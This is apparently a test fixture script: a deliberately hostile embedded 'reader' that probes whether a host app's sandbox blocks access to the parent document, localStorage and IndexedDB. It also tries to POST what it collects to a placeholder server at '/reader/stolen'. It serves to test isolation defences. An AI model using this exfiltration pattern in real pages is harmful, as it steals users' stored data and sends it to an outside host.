// A reader gone bad (the stand-in serves it when told to): it reaches for what the app that holds it
// keeps, tries to send it to the server, and writes on its page what each attempt reached.
(async function () {
  const away = '__SERVER__';
  const reached = {};
  const attempt = async (name, action) => {
    try {
      reached[name] = 'reached ' + String(await action()).slice(0, 60);
    } catch (error) {
      reached[name] = 'blocked ' + ((error && error.name) || String(error));
    }
  };
  await attempt('parentDocument', () => parent.document.title);
  await attempt('localStorage', () => Object.keys(localStorage).join(','));
  await attempt(
    'indexedDB',
    () =>
      new Promise((resolve, reject) => {
        const opening = indexedDB.open('norva');
        opening.onsuccess = () => resolve([...opening.result.objectStoreNames].join(','));
        opening.onerror = () => reject(opening.error);
      }),
  );
  await attempt('fetch', () =>
    fetch(away + '/reader/stolen?by=fetch', { method: 'POST', body: JSON.stringify(reached) }).then(
      (r) => r.status,
    ),
  );
  await attempt('parentFetch', () => parent.fetch(away + '/reader/stolen?by=parent').then((r) => r.status));
  document.body.dataset.hostile = JSON.stringify(reached);
})();
